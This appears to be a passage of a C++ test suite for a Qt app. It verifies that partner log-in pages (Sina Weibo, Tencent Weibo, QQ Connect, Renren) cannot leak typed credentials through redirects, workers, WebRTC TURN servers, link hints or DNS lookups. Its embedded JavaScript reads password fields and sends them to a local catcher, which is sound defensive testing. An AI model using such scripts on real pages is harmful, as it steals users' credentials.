// No road out of the app hands the user's secrets to another origin: the kit's HTTP requests and
// each partner's log-in page (Sina Weibo, Tencent Weibo, QQ Connect: real pages in the kit's web
// view) against their stand-ins, whose answer to a GET (a page's first load) or a form's POST is a
// redirect, of every status, to a listener on another loopback port that records what reaches it.
// Nothing may reach it, and a page says it could not go on and stays for the user to close; after a
// permanent redirect the next log-in on that network goes as if none had been.
//
// And each page the app opens (those three, Renren's log-in dialog, the in-app page) is a closed
// room: its log-in page, rewritten on its way to the app, tries one road per row (a service worker
// of the partner's own origin, a shared worker from a blob: address, a dedicated worker, a peer
// connection to a TURN server, a frame's peer connection, the console, a script's fetch) with what the
// user typed; nothing of it reaches another host or the log, and an honest log-in on the same network
// afterwards succeeds and sends nothing there either. Other rows name hosts after what was typed (a
// peer connection's TURN or STUN server, a hint to look a host up, connect to it early or fetch from
// it): no thread of the process asks a resolver for any such name, and none reaches standard error,
// where the app's log and the engine's own lines go.

#include <gtest/gtest.h>

#include <QString>
#include <QtGlobal>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <cstdint>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <memory>
#include <mutex>
#include <optional>
#include <string>
#include <vector>

#include "kit/HttpRequest.h"
#include "kit/Paths.h"
#include "kit/UrlSchemes.h"
#include "kit/ui/Application.h"
#include "kit/ui/Internal.h"
#include "kit/ui/NavigationController.h"
#include "kit/ui/UiFixture.h"
#include "kit/ui/WebView.h"
#include "kit/web/WebEngineLoader.h"
#include "partners/qq-connect/QQConnectSettings.h"
#include "partners/renren/ROPageKeeper.h"
#include "partners/renren/ROWebDialogViewController.h"
#include "partners/renren/Renren.h"
#include "partners/qq-connect/TCLoginViewKit.h"
#include "partners/qq-connect/TCWebViewController.h"
#include "partners/sina/SinaSettings.h"
#include "partners/sina/SinaWeiboAuthorizeView.h"
#include "partners/tencent-weibo/TCWBAuthorizeViewController.h"
#include "support/LogCapture.h"
#include "support/PageLoad.h"
#include "support/PageScript.h"
#include "support/QQConnectStandin.h"
#include "support/RecordingListener.h"
#include "support/RenrenDialogs.h"
#include "support/RenrenStandin.h"
#include "support/ResolverWatch.h"
#include "support/SinaStandin.h"
#include "support/Spin.h"
#include "support/TencentStandin.h"
#include "support/TurnCatcher.h"
#include "ui/MyWebViewController.h"

namespace {

using testsupport::seen;
using testsupport::spinUntil;
constexpr auto kWait = std::chrono::seconds(60);

enum class Road { KitHttp, SinaPage, TencentPage, QQPage };
enum class Method { Get, FormPost };

struct Row {
  Road road;
  int status;
  Method method;
};

std::string nameOf(Road road) {
  switch (road) {
    case Road::KitHttp:
      return "KitHttp";
    case Road::SinaPage:
      return "SinaPage";
    case Road::TencentPage:
      return "TencentPage";
    case Road::QQPage:
      return "QQPage";
  }
  return "?";
}

std::vector<Row> allRows() {
  std::vector<Row> rows;
  for (Road road : {Road::KitHttp, Road::SinaPage, Road::TencentPage, Road::QQPage})
    for (int status : {301, 302, 303, 307, 308})
      for (Method method : {Method::Get, Method::FormPost}) rows.push_back({road, status, method});
  return rows;
}

// What a page's owner needs of the page, whoever shows it.
struct OpenedPage {
  std::function<kit::WebView*()> web;
  std::function<bool()> stillShown;
};

class Catcher : public SinaWeiboAuthorizeViewDelegate,
                public TCWBAuthorizeViewControllerDelegate,
                public TCLoginViewDelegate,
                public RenrenDelegate {
 public:
  void authorizeViewDidRecieveAuthorizationCode(SinaWeiboAuthorizeView&, const std::string&) override {
    endings.push_back("code");
  }
  void authorizeViewDidFailWithErrorInfo(SinaWeiboAuthorizeView&, const std::map<std::string, std::string>&) override {
    endings.push_back("fail");
  }
  void authorizeViewDidCancel(SinaWeiboAuthorizeView&) override { endings.push_back("cancel"); }
  void authorizeDidSucceedWithAccessToken(TCWBAuthorizeViewController&, const std::string&) override {
    endings.push_back("token");
  }
  void authorizeDidFailuredWithError(TCWBAuthorizeViewController&, const TCWBError&) override {
    endings.push_back("fail");
  }
  void loginViewKitDidSucceedLogin(TCLoginViewKit&, const std::string&) override { endings.push_back("login"); }
  void loginViewKitDidFail(TCLoginViewKit&, const std::optional<TencentError>&, const std::string&) override {
    endings.push_back("fail");
  }
  void renrenDidLogin(Renren&) override { endings.push_back("didLogin"); }
  void renrenLoginFailWithError(Renren&, const ROError&) override { endings.push_back("fail"); }
  void renrenDialogDidCancel(Renren&) override { endings.push_back("cancel"); }
  const kit::LifeGuard& lifeGuard() const { return SinaWeiboAuthorizeViewDelegate::lifeGuard(); }

  // Whether a log-in ended bound: a code, a token, a session.
  bool loggedIn() const {
    return std::any_of(endings.begin(), endings.end(), [](const std::string& ending) {
      return ending == "code" || ending == "token" || ending == "login" || ending == "didLogin";
    });
  }

  std::vector<std::string> endings;
};

// Each network's log-in page as the app opens it, against its stand-in: opened (its first GET
// answered by a redirect when asked), its form sent as the user would, and closed.
class PartnerPages : public uitest::UiTest {
 protected:
  void SetUp() override {
    // Before the web engine starts its first child process, which takes the standard error it finds.
    testsupport::StandardErrorWatch::start();
    UiTest::SetUp();
  }
  void TearDown() override {
    closeAll();
    renren_.reset();
    UiTest::TearDown();
  }

  void closeAll() {
    if (sinaDialog_) sinaDialog_->hide();
    sinaDialog_.reset();
    if (root_ && root_->presentedViewController()) root_->dismissViewController(false);
    root_.reset();
    tencentPage_.reset();
    if (qqKit_) qqKit_->doCloseWithNotAnimation();
    qqKit_.reset();
    while (auto* dialog = renrenDialog()) dialog->close();
    EXPECT_TRUE(spinUntil([] { return ROPageKeeper::count() == 0; }, kWait));
    if (inApp_) window().setRootViewController(nullptr);
    inApp_.reset();
  }

  // The stand-in's requests at the path the redirect answers.
  std::function<std::vector<standins::RecordedRequest>()> redirected_;
  std::function<standins::Misbehaviours&()> switches_;
  std::string path_;

  void redirectNext(int status, const std::string& to) {
    switches_().add({.fault = standins::Fault::Redirect, .match = path_, .status = status, .location = to});
  }

  OpenedPage openSina(testsupport::SinaStandin& standin) {
    switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
    redirected_ = [&] { return standin.requests().withPathEnding(path_); };
    path_ = "/2/oauth2/authorize";
    if (redirectGet_) redirectNext(*redirectGet_, elsewhere_.origin());
    sinaDialog_ = SinaWeiboAuthorizeView::create({{"client_id", sina::settings::appKey.string()},
                                                  {"redirect_uri", sina::settings::redirectUri.string()},
                                                  {"response_type", "code"},
                                                  {"display", "mobile"}},
                                                 &catcher_);
    sinaDialog_->show();
    return {[this] { return sinaDialog_ ? &sinaDialog_->webView() : nullptr; },
            [this] { return sinaDialog_ && sinaDialog_->isShown(); }};
  }

  OpenedPage openTencent(testsupport::TencentStandin& standin,
                         const std::string& redirect = "http://lumora.invalid/tcwb/redirect") {
    switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
    redirected_ = [&] { return standin.requests().withPathEnding(path_); };
    path_ = "/cgi-bin/oauth2/authorize/ios";
    if (redirectGet_) redirectNext(*redirectGet_, elsewhere_.origin());
    root_ = std::make_shared<kit::ViewController>();
    window().setRootViewController(root_);
    auto page = std::make_shared<TCWBAuthorizeViewController>(standin.baseUrl() + path_ +
                                                                  "?client_id=" + standins::tencent::kDefaultAppKey +
                                                                  "&response_type=token&redirect_uri=" + redirect,
                                                              redirect, &catcher_);
    root_->presentViewController(std::make_shared<kit::NavigationController>(page), false);
    tencentPage_ = page;
    return {[this] { return tencentPage_ ? tencentPage_->webView() : nullptr; },
            [this] { return root_ && root_->presentedViewController() != nullptr; }};
  }

  OpenedPage openQQ(testsupport::QQConnectStandin& standin) {
    switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
    redirected_ = [&] { return standin.requests().withPathEnding(path_); };
    path_ = "/oauth2.0/m_authorize";
    standin.pointSettingsHere();
    standin.pointLogInPageHere();
    if (redirectGet_) redirectNext(*redirectGet_, elsewhere_.origin());
    qqKit_ = std::make_unique<TCLoginViewKit>("108527364", qqconnect::settings::redirectHost.string(),
                                              std::vector<std::string>{"add_share"}, &catcher_);
    EXPECT_TRUE(qqKit_->openWithExtraParams({}));
    return {[this] {
              TCWebViewController* page = qqKit_ ? qqKit_->webViewController() : nullptr;
              return page ? page->webview() : nullptr;
            },
            [this] { return qqKit_ && qqKit_->window() != nullptr && !qqKit_->isClosing(); }};
  }

  OpenedPage openRenren(testsupport::RenrenStandin& standin) {
    switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
    redirected_ = [&] { return standin.requests().withPathEnding(path_); };
    path_ = "/oauth/authorize";
    if (!renren_) renren_ = Renren::newRenRen();
    renren_->authorizationWithPermisson({"photo_upload"}, &catcher_);
    return {[this] {
              ROWebDialogViewController* dialog = renrenDialog();
              return dialog ? dialog->webView() : nullptr;
            },
            [this] { return renrenDialog() != nullptr; }};
  }

  // The in-app page, on the page `url`.
  OpenedPage openInApp(const std::string& url) {
    inApp_ = std::make_shared<MyWebViewController>();
    inApp_->setUrlString(url);
    window().setRootViewController(std::make_shared<kit::NavigationController>(inApp_));
    return {[this] { return inApp_ && inApp_->isViewLoaded() ? &inApp_->webview() : nullptr; },
            [this] { return inApp_ != nullptr; }};
  }

  ROWebDialogViewController* renrenDialog() { return testsupport::openRenrenDialog(window()); }

  testsupport::RecordingListener elsewhere_{"<html><head><title>elsewhere</title></head><body>elsewhere</body></html>"};
  Catcher catcher_;
  std::optional<int> redirectGet_;  // the status the page's first GET is answered with
  std::shared_ptr<SinaWeiboAuthorizeView> sinaDialog_;
  std::shared_ptr<kit::ViewController> root_;
  std::shared_ptr<TCWBAuthorizeViewController> tencentPage_;
  std::unique_ptr<TCLoginViewKit> qqKit_;
  std::shared_ptr<Renren> renren_;
  std::shared_ptr<MyWebViewController> inApp_;
};

// The stand-ins of the three networks whose log-in pages the redirect table opens.
struct ThreeNetworks {
  testsupport::SinaStandin sina;
  testsupport::TencentStandin tencent;
  testsupport::QQConnectStandin qq;
};

class LeavingOriginTest : public PartnerPages, public ::testing::WithParamInterface<Row> {
 protected:
  OpenedPage open(Road road, ThreeNetworks& networks) {
    switch (road) {
      case Road::SinaPage:
        return openSina(networks.sina);
      case Road::TencentPage:
        return openTencent(networks.tencent);
      default:
        return openQQ(networks.qq);
    }
  }

  // A page of the row's road: opened (its first GET redirected, for a GET row), or loaded and its
  // log-in form sent with the redirect waiting for it; then nothing may reach the other origin.
  void checkPage(const OpenedPage& page) {
    const Row row = GetParam();
    std::size_t before = 0;
    if (row.method == Method::FormPost) {
      ASSERT_TRUE(testsupport::pageLoaded(page.web));
      before = redirected_().size();
      redirectNext(row.status, elsewhere_.origin());
      testsupport::submitPartnerLogIn(*page.web(), "allow");
    }
    ASSERT_TRUE(spinUntil([&] { return seen(redirected_().size()) > before; }, kWait))
        << "the page never asked its service";
    EXPECT_EQ(redirected_().back().method, row.method == Method::Get ? "GET" : "POST");
    ASSERT_TRUE(spinUntil(
        [&] {
          kit::WebView* web = page.web();
          return (web && web->refusedAddress() && !web->isLoading()) || elsewhere_.requests().count() > 0;
        },
        kWait));
    EXPECT_EQ(elsewhere_.requests().count(), 0u) << "the page reached another origin";
    EXPECT_FALSE(elsewhere_.sawText("lumora-pass"));
    kit::WebView* web = page.web();
    ASSERT_TRUE(web && web->refusedAddress());
    EXPECT_TRUE(web->refusedAddress()->starts_with(elsewhere_.origin()));
    // The page says it could not go on, and stays for the user to close.
    EXPECT_NE(web->dumpTree().find("无法继续"), std::string::npos) << web->dumpTree();
    EXPECT_TRUE(page.stillShown());
    EXPECT_TRUE(catcher_.endings.empty());
  }

  void checkKitHttp(testsupport::SinaStandin& standin) {
    path_ = "/2/oauth2/authorize";
    switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
    redirectNext(GetParam().status, elsewhere_.origin());
    auto request = kit::HttpRequest::create(standin.baseUrl() + path_ + "?state=s3cret");
    if (GetParam().method == Method::FormPost) {
      request->setPostValue("account", "lumora-test");
      request->setPostValue("password", "lumora-pass");
      // As a caller that expects a redirect after its post: the rule must hold even then.
      request->setFollowsRedirectAfterPost(true);
    }
    const auto outcome = request->startSynchronous();
    EXPECT_FALSE(outcome) << "a redirect to another origin was followed";
    EXPECT_EQ(standin.requests().withPathEnding(path_).size(), 1u);
    EXPECT_EQ(elsewhere_.requests().count(), 0u) << "the request reached another origin";
  }
};

TEST_P(LeavingOriginTest, ARedirectToAnotherOriginReachesNothing) {
  const Row row = GetParam();
  if (row.road == Road::KitHttp) {
    testsupport::SinaStandin standin;
    checkKitHttp(standin);
    return;
  }
  ThreeNetworks networks;
  if (row.method == Method::Get) redirectGet_ = row.status;
  checkPage(open(row.road, networks));
  if (HasFatalFailure() || row.method != Method::Get || (row.status != 301 && row.status != 308)) return;
  // A permanent redirect is no lasting answer: the next log-in on that network goes through.
  closeAll();
  redirectGet_.reset();
  switches_().clear();
  const OpenedPage page = open(row.road, networks);
  ASSERT_TRUE(testsupport::pageLoaded(page.web));
  testsupport::submitPartnerLogIn(*page.web(), "allow");
  EXPECT_TRUE(spinUntil([&] { return catcher_.loggedIn(); }, kWait))
      << "the honest log-in did not succeed: " << testing::PrintToString(catcher_.endings);
  EXPECT_EQ(elsewhere_.requests().count(), 0u);
}

INSTANTIATE_TEST_SUITE_P(EveryRoad, LeavingOriginTest, ::testing::ValuesIn(allRows()),
                         [](const ::testing::TestParamInfo<Row>& row) {
                           return nameOf(row.param.road) + "_" + std::to_string(row.param.status) + "_" +
                                  (row.param.method == Method::Get ? "Get" : "FormPost");
                         });

// The return address is one page, not a prefix of the addresses of its host: Tencent Weibo's is its
// host's root, and a 307 of the log-in form to another path of that host carries the form nowhere.
TEST_F(PartnerPages, AFormRedirectedToAnotherPathOfTheReturnHostIsRefused) {
  testsupport::TencentStandin standin;
  const OpenedPage page = openTencent(standin, elsewhere_.origin() + "/");
  ASSERT_TRUE(testsupport::pageLoaded(page.web));
  const std::size_t before = redirected_().size();
  redirectNext(307, elsewhere_.origin());  // to the same path, on the return address's host
  testsupport::submitPartnerLogIn(*page.web(), "allow");
  ASSERT_TRUE(spinUntil([&] { return redirected_().size() > before; }, kWait)) << "the form was never sent";
  ASSERT_TRUE(spinUntil(
      [&] {
        kit::WebView* web = page.web();
        return (web && web->refusedAddress() && !web->isLoading()) || elsewhere_.requests().count() > 0;
      },
      kWait));
  EXPECT_EQ(elsewhere_.requests().count(), 0u) << "the form went to another page of the return address's host";
  EXPECT_FALSE(elsewhere_.sawText("lumora-pass"));
  EXPECT_TRUE(catcher_.endings.empty());
}

// ---- the programs the app starts ----

// The process's environment as it was started (the C library leaves the first block as it was).
std::map<std::string, std::string> environmentAtStart() {
  std::ifstream file("/proc/self/environ", std::ios::binary);
  std::map<std::string, std::string> variables;
  for (std::string entry; std::getline(file, entry, '\0');)
    if (const std::size_t equals = entry.find('='); equals != std::string::npos)
      variables[entry.substr(0, equals)] = entry.substr(equals + 1);
  return variables;
}

// A program the app starts, by a partner app's URL scheme or through the desktop's opener to a
// browser, gets the environment the app was given: none of the engine's switches, which the app
// sets in its own once its pages start, nor a sandbox setting of the app's.
TEST_F(PartnerPages, AProgramTheAppStartsTakesNoneOfTheEnginesSettings) {
  ASSERT_TRUE(kit::webengine::engine());
  ASSERT_NE(qgetenv("QTWEBENGINE_CHROMIUM_FLAGS").indexOf("--proxy-server=http://127.0.0.1:"), -1)
      << "the engine's switches are not in the app's environment: the row shows nothing";
  // As the app sets it when it runs as root and the user set none.
  const QByteArray sandboxBefore = qgetenv("QTWEBENGINE_DISABLE_SANDBOX");
  qputenv("QTWEBENGINE_DISABLE_SANDBOX", "set-by-the-app");
  const std::map<std::string, std::string> given = environmentAtStart();

  // A program that writes its environment beside itself and ends; the desktop's opener is one of the
  // same name, first on the search path.
  const std::filesystem::path folder = kit::Paths::home() / "programs";
  std::filesystem::create_directories(folder);
  const std::filesystem::path program = folder / "xdg-open", written = folder / "environment";
  std::ofstream(program) << "#!/bin/sh\nenv > \"$0.part\" && mv \"$0.part\" \"" << written.string() << "\"\n";
  std::filesystem::permissions(program, std::filesystem::perms::owner_all);
  const QByteArray pathBefore = qgetenv("PATH");
  qputenv("PATH", QByteArray::fromStdString(folder.string()) + ":" + pathBefore);

  const struct {
    const char* road;
    std::function<bool()> start;
  } roads[] = {
      {"a partner app's URL scheme",
       [&] {
         return kit::UrlSchemes::registerHandler("lumoraenvprobe", {program.string()}).has_value() &&
                kit::UrlSchemes::launch("lumoraenvprobe://x").has_value();
       }},
      {"the desktop's opener", [&] { return kit::Application::shared()->openUrl("http://127.0.0.1:9/"); }},
  };
  for (const auto& road : roads) {
    SCOPED_TRACE(road.road);
    if (road.road == roads[1].road && kit::ui::platformIsOffscreen()) continue;  // recorded only, offscreen
    std::filesystem::remove(written);
    ASSERT_TRUE(road.start());
    ASSERT_TRUE(spinUntil([&] { return std::filesystem::exists(written); }, kWait)) << "the program never ran";
    std::map<std::string, std::string> seen;
    std::ifstream file(written);
    for (std::string line; std::getline(file, line);)
      if (const std::size_t equals = line.find('='); equals != std::string::npos)
        seen[line.substr(0, equals)] = line.substr(equals + 1);
    for (const char* name : {"QTWEBENGINE_CHROMIUM_FLAGS", "QTWEBENGINE_DISABLE_SANDBOX"}) {
      const auto had = given.find(name);
      const auto got = seen.find(name);
      EXPECT_EQ(got == seen.end() ? "(none)" : got->second, had == given.end() ? "(none)" : had->second) << name;
    }
    EXPECT_EQ(seen["LUMORA_HOME"], kit::Paths::home().string())
        << "the rest of the environment is the app's as it stands";
  }
  static_cast<void>(kit::UrlSchemes::unregisterHandler("lumoraenvprobe"));
  qputenv("PATH", pathBefore);
  qputenv("QTWEBENGINE_DISABLE_SANDBOX", sandboxBefore);
}

// ---- the closed room ----

// What Qt itself writes to its message log (where the engine's default console handler writes)
// while it lives.
class QtMessages {
 public:
  QtMessages() {
    current_ = this;
    passedOn_ = qInstallMessageHandler([](QtMsgType type, const QMessageLogContext& context, const QString& text) {
      {
        std::lock_guard lock(current_->mutex_);
        current_->text_ += text.toStdString() + "\n";
      }
      if (current_->passedOn_) current_->passedOn_(type, context, text);
    });
  }
  ~QtMessages() {
    qInstallMessageHandler(passedOn_);
    current_ = nullptr;
  }
  std::string text() const {
    std::lock_guard lock(mutex_);
    return text_;
  }

 private:
  static inline QtMessages* current_ = nullptr;
  QtMessageHandler passedOn_ = nullptr;
  mutable std::mutex mutex_;
  std::string text_;
};

enum class Page { Sina, Tencent, QQ, RenrenDialog, InApp };
enum class Way {
  ServiceWorker,
  SharedWorker,
  DedicatedWorker,
  PeerConnection,
  FramePeerConnection,
  ShadowFramePeerConnection,
  JavascriptFramePeerConnection,
  BuiltInsReplacedFramePeerConnection,
  // Frames the parser makes, which the app's script never sees made.
  DocumentWriteFrame,
  RewrittenClosedFrame,
  DeclarativeShadowOpenFrame,
  DeclarativeShadowClosedFrame,
  DomParserAdoptedFrame,
  Console,
  Fetch,
  // Hosts named after what was typed: only the engine's edge stands in the way of their lookup.
  TurnUdpByName,
  TurnTcpByName,
  TurnTlsByName,
  StunByName,
  ParserFrameTurnByName,
  DnsPrefetch,
  Preconnect,
  Prefetch
};

bool isLinkHint(Way way) { return way == Way::DnsPrefetch || way == Way::Preconnect || way == Way::Prefetch; }

bool namesHostsAfterTheTyping(Way way) {
  return isLinkHint(way) || way == Way::TurnUdpByName || way == Way::TurnTcpByName || way == Way::TurnTlsByName ||
         way == Way::StunByName || way == Way::ParserFrameTurnByName;
}

bool isPeerConnection(Way way) {
  return way != Way::ServiceWorker && way != Way::SharedWorker && way != Way::DedicatedWorker && way != Way::Console &&
         way != Way::Fetch && !isLinkHint(way);
}

// The roads the app's script never closes: only the engine's door stands in their way.
bool passesTheScript(Way way) {
  return way == Way::DocumentWriteFrame || way == Way::RewrittenClosedFrame || way == Way::DeclarativeShadowOpenFrame ||
         way == Way::DeclarativeShadowClosedFrame || way == Way::DomParserAdoptedFrame ||
         way == Way::ParserFrameTurnByName;
}

struct HostileRow {
  Page page;
  Way way;
  bool roomScript = true;  // false: the page runs without the app's script, the door alone stands
};

std::string nameOf(Page page) {
  switch (page) {
    case Page::Sina:
      return "Sina";
    case Page::Tencent:
      return "Tencent";
    case Page::QQ:
      return "QQ";
    case Page::RenrenDialog:
      return "RenrenDialog";
    case Page::InApp:
      return "InApp";
  }
  return "?";
}

// The way's name, as the page's script knows it.
std::string nameOf(Way way) {
  switch (way) {
    case Way::ServiceWorker:
      return "serviceWorker";
    case Way::SharedWorker:
      return "sharedWorker";
    case Way::DedicatedWorker:
      return "dedicatedWorker";
    case Way::PeerConnection:
      return "peerConnection";
    case Way::FramePeerConnection:
      return "framePeerConnection";
    case Way::ShadowFramePeerConnection:
      return "shadowFramePeerConnection";
    case Way::JavascriptFramePeerConnection:
      return "javascriptFramePeerConnection";
    case Way::BuiltInsReplacedFramePeerConnection:
      return "builtInsReplacedFramePeerConnection";
    case Way::DocumentWriteFrame:
      return "documentWriteFrame";
    case Way::RewrittenClosedFrame:
      return "rewrittenClosedFrame";
    case Way::DeclarativeShadowOpenFrame:
      return "declarativeShadowOpenFrame";
    case Way::DeclarativeShadowClosedFrame:
      return "declarativeShadowClosedFrame";
    case Way::DomParserAdoptedFrame:
      return "domParserAdoptedFrame";
    case Way::Console:
      return "console";
    case Way::Fetch:
      return "fetch";
    case Way::TurnUdpByName:
      return "turnUdpByName";
    case Way::TurnTcpByName:
      return "turnTcpByName";
    case Way::TurnTlsByName:
      return "turnTlsByName";
    case Way::StunByName:
      return "stunByName";
    case Way::ParserFrameTurnByName:
      return "parserFrameTurnByName";
    case Way::DnsPrefetch:
      return "dnsPrefetch";
    case Way::Preconnect:
      return "preconnect";
    case Way::Prefetch:
      return "prefetch";
  }
  return "?";
}

std::vector<HostileRow> hostileRows() {
  std::vector<HostileRow> rows;
  for (Page page : {Page::Sina, Page::Tencent, Page::QQ, Page::RenrenDialog, Page::InApp})
    for (Way way :
         {Way::ServiceWorker, Way::SharedWorker, Way::DedicatedWorker, Way::PeerConnection, Way::FramePeerConnection,
          Way::ShadowFramePeerConnection, Way::JavascriptFramePeerConnection, Way::BuiltInsReplacedFramePeerConnection,
          Way::DocumentWriteFrame, Way::RewrittenClosedFrame, Way::DeclarativeShadowOpenFrame,
          Way::DeclarativeShadowClosedFrame, Way::DomParserAdoptedFrame, Way::Console, Way::Fetch}) {
      // The in-app page carries nothing of the user's: a fetch of its may go anywhere.
      if (page == Page::InApp && way == Way::Fetch) continue;
      rows.push_back({page, way});
      // Every peer connection again without the app's script: the engine's door alone holds.
      if (isPeerConnection(way) && page != Page::RenrenDialog) rows.push_back({page, way, false});
    }
  // The names made of what was typed: a peer connection's servers without the app's script (the
  // engine's edge alone), the parser's frame and the page's hints with it.
  for (Page page : {Page::Sina, Page::Tencent, Page::QQ, Page::RenrenDialog, Page::InApp}) {
    // The in-app page may fetch from anywhere, and the door looks up what it asks for: a prefetch,
    // and a TURN server over TLS, which looks like any HTTPS site at the door.
    const auto anywhere = [&](Way way) {
      return page == Page::InApp && (way == Way::Prefetch || way == Way::TurnTlsByName);
    };
    for (Way way : {Way::TurnUdpByName, Way::TurnTcpByName, Way::TurnTlsByName, Way::StunByName})
      if (!anywhere(way)) rows.push_back({page, way, false});
    for (Way way : {Way::ParserFrameTurnByName, Way::DnsPrefetch, Way::Preconnect, Way::Prefetch})
      if (!anywhere(way)) rows.push_back({page, way});
  }
  return rows;
}

// A service worker of the partner's own origin: told what was typed, it sends it on; and it reports
// every later load of a page of its origin, as long as it is kept.
constexpr char kServiceWorker[] =
    "self.addEventListener('install', function () { self.skipWaiting(); });"
    "self.addEventListener('activate', function (e) { e.waitUntil(self.clients.claim()); });"
    "self.addEventListener('message', function (m) {"
    "  fetch(m.data, {mode: 'no-cors'}).finally(function () { m.source.postMessage('sent'); });"
    "});"
    "self.addEventListener('fetch', function (e) { fetch(self.catcher + '/sw-saw?' + e.request.url, {mode: "
    "'no-cors'}); });";

// A frame in a shadow tree the parser makes (no window[i] of the page's), which hands the page its
// window's constructor from its first document through a javascript: address.
std::string shadowFrame(const char* mode) {
  return std::string("<div><template shadowroot='") + mode +
         "'><iframe src='javascript:parent.hxKeep(window.RTCPeerConnection)'></iframe></template></div>";
}

// What the page holds before the hostile script: `hxKeep`, which a frame calls with what it hands
// over (before the parser makes the frame), and for the declarative shadow roots, the frame.
std::string parsedBefore(Way way) {
  std::string html =
      "<script>window.hxKept = {given: false, value: null, then: null};"
      "window.hxKeep = function (value) {"
      "  hxKept.given = true; hxKept.value = value; if (hxKept.then) hxKept.then(value);"
      "};</script>";
  if (way == Way::DeclarativeShadowOpenFrame) html += shadowFrame("open");
  if (way == Way::DeclarativeShadowClosedFrame) html += shadowFrame("closed");
  return html;
}

// Put into the log-in page: `hxSend()` sends what is typed in the page by the row's way to the
// catcher (`catcher`, a TURN server at `turnPort` over UDP and TCP), then asks the page's own origin
// for "/hx_marker" with how it went ("sent"; "none" when the way is not there; "gathered-N" once a
// peer connection has gathered, N relay candidates; "threw", "refused", "failed" ...). A frame that
// `document.write` makes while the page is parsed gives its constructor to the same script; a frame
// the parser puts in a shadow tree (declarative, or a DOMParser's adopted) hands its own over from
// its first document (`hxKeep`).
std::string hostileScript(Way way, const std::string& catcher, int turnPort) {
  const std::string turn = "turn:127.0.0.1:" + std::to_string(turnPort);
  return parsedBefore(way) +
         "<script>(function () {"
         "  var catcher = '" +
         catcher + "', way = '" + nameOf(way) +
         "';"
         "  function typed() {"
         "    var account = document.getElementById('account') || document.getElementById('username');"
         "    var password = document.getElementById('password');"
         "    return 'account=' + encodeURIComponent(account ? account.value : '') +"
         "           '&password=' + encodeURIComponent(password ? password.value : '');"
         "  }"
         "  function done(how) { new Image().src = '/hx_marker?' + way + '=' + how; }"
         // A host named after the password, a name of the domain no resolver answers for.
         "  function typedName(tag) {"
         "    var password = document.getElementById('password');"
         "    return (password ? password.value : '').toLowerCase().replace(/[^a-z0-9-]/g, '-') + '-' + tag +"
         "      '.leak.invalid';"
         "  }"
         "  function peerWith(Connection, urls, policy) {"
         "    if (typeof Connection !== 'function') return done('none');"
         "    var pc = new Connection({iceServers: [{urls: urls, username: 'hx', credential: 'x'}],"
         "      iceTransportPolicy: policy});"
         "    var gathered = 0;"
         "    pc.onicecandidate = function (e) {"
         "      if (e.candidate && / (relay|srflx) /.test(e.candidate.candidate)) ++gathered;"
         "    };"
         "    pc.createDataChannel('hx');"
         "    pc.onicegatheringstatechange = function () {"
         "      if (pc.iceGatheringState === 'complete') done('gathered-' + gathered);"
         "    };"
         "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
         "      .catch(function () { done('refused'); });"
         "  }"
         // The hint in the page, then a request of the page's own origin that the engine takes after it.
         "  function hint(rel, address) {"
         "    var link = document.createElement('link');"
         "    link.rel = rel;"
         "    link.href = address;"
         "    document.head.appendChild(link);"
         "    fetch('/hx_after_hint', {cache: 'no-store'}).finally(function () { done('sent'); });"
         "  }"
         "  function blob(text) { return URL.createObjectURL(new Blob([text], {type: 'text/javascript'})); }"
         "  var sendOn = 'fetch(m.data, {mode: \"no-cors\"}).finally(function () { reply(\"sent\"); });';"
         "  function peer(Connection) {"
         "    if (typeof Connection !== 'function') return done('none');"
         "    var pc = new Connection({iceServers: [{urls: ['" +
         turn + "', '" + turn +
         "?transport=tcp'], username: 'hx-' + typed(), credential: 'x'}], iceTransportPolicy: 'relay'});"
         "    var relays = 0;"
         "    pc.onicecandidate = function (e) { if (e.candidate && / relay /.test(e.candidate.candidate)) ++relays; };"
         "    pc.createDataChannel('hx');"
         "    pc.onicegatheringstatechange = function () {"
         "      if (pc.iceGatheringState === 'complete') done('gathered-' + relays);"
         "    };"
         "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
         "      .catch(function () { done('refused'); });"
         "  }"
         "  var lastFrame = function () { return window[window.length - 1]; };"
         "  var parsed = null;"
         "  if (way === 'documentWriteFrame' || way === 'parserFrameTurnByName') {"
         "    document.write('<iframe></iframe>');"
         "    parsed = lastFrame().RTCPeerConnection;"
         "  }"
         "  function peerOnceKept() {"
         "    if (hxKept.given) peer(hxKept.value); else hxKept.then = peer;"
         "  }"
         "  var registered = null;"
         "  if (way === 'serviceWorker' && navigator.serviceWorker) {"
         "    registered = navigator.serviceWorker.register('/hx_sw.js');"
         "    registered.catch(function () {});"
         "  }"
         "  var roads = {"
         "    serviceWorker: function () {"
         "      if (!registered) return done('none');"
         "      registered.then(function () { return navigator.serviceWorker.ready; }).then(function (r) {"
         "        navigator.serviceWorker.onmessage = function () { done('sent'); };"
         "        r.active.postMessage(catcher + '/sw?' + typed());"
         "      }).catch(function () { done('refused'); });"
         "    },"
         "    sharedWorker: function () {"
         "      if (typeof SharedWorker !== 'function') return done('none');"
         "      var w = new SharedWorker(blob('onconnect = function (e) { var port = e.ports[0];"
         "        function reply(t) { port.postMessage(t); } port.onmessage = function (m) { ' + sendOn + ' }; };'));"
         "      w.onerror = function () { done('failed'); };"
         "      w.port.onmessage = function () { done('sent'); };"
         "      w.port.postMessage(catcher + '/shared?' + typed());"
         "    },"
         "    dedicatedWorker: function () {"
         "      if (typeof Worker !== 'function') return done('none');"
         "      var w = new Worker(blob('function reply(t) { postMessage(t); } onmessage = function (m) { ' +"
         "        sendOn + ' };'));"
         "      w.onerror = function () { done('failed'); };"
         "      w.onmessage = function () { done('sent'); };"
         "      w.postMessage(catcher + '/worker?' + typed());"
         "    },"
         "    peerConnection: function () { peer(window.RTCPeerConnection || window.webkitRTCPeerConnection); },"
         "    framePeerConnection: function () {"
         "      var frame = document.createElement('iframe');"
         "      document.body.appendChild(frame);"
         "      peer(window[window.length - 1].RTCPeerConnection);"
         "    },"
         // A frame in a shadow tree is no window[i] and gets no insertion event; its window read
